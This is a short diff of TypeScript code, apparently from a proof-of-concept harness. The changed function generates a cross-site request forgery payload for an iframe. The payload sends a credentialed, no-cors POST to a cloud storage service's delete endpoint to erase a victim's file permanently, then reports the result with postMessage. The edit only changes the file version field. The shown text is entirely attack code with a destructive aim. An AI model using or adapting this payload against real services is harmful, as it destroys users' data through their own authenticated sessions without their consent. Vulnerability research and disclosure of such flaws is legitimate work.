@@ -48,7 +48,7 @@ async function servePage(host: string, body: string): Promise<string> {
 
 /** The attack a frame runs: a credentialed, simple (no preflight) POST deleting the file for good; it reports how it went. */
 function attack(name: string): string {
-  const body = JSON.stringify({ comeFrom: 30, creatorUsn: usn, fileIdList: [{ appFileId: fileId, fileVersion: 1, rootUsn: usn }], isComplete: 1, groupId: '', diskType: 1 });
+  const body = JSON.stringify({ comeFrom: 30, creatorUsn: usn, fileIdList: [{ appFileId: fileId, fileVersion: 0, rootUsn: usn }], isComplete: 1, groupId: '', diskType: 1 });
   return `fetch(${JSON.stringify(svc.base + DELETE_PATH)}, { method: 'POST', mode: 'no-cors', credentials: 'include', body: ${JSON.stringify(body)} })
     .then((r) => 'answered:' + r.type, () => 'failed')
     .then((result) => top.postMessage({ frame: ${JSON.stringify(name)}, result }, '*'));`;
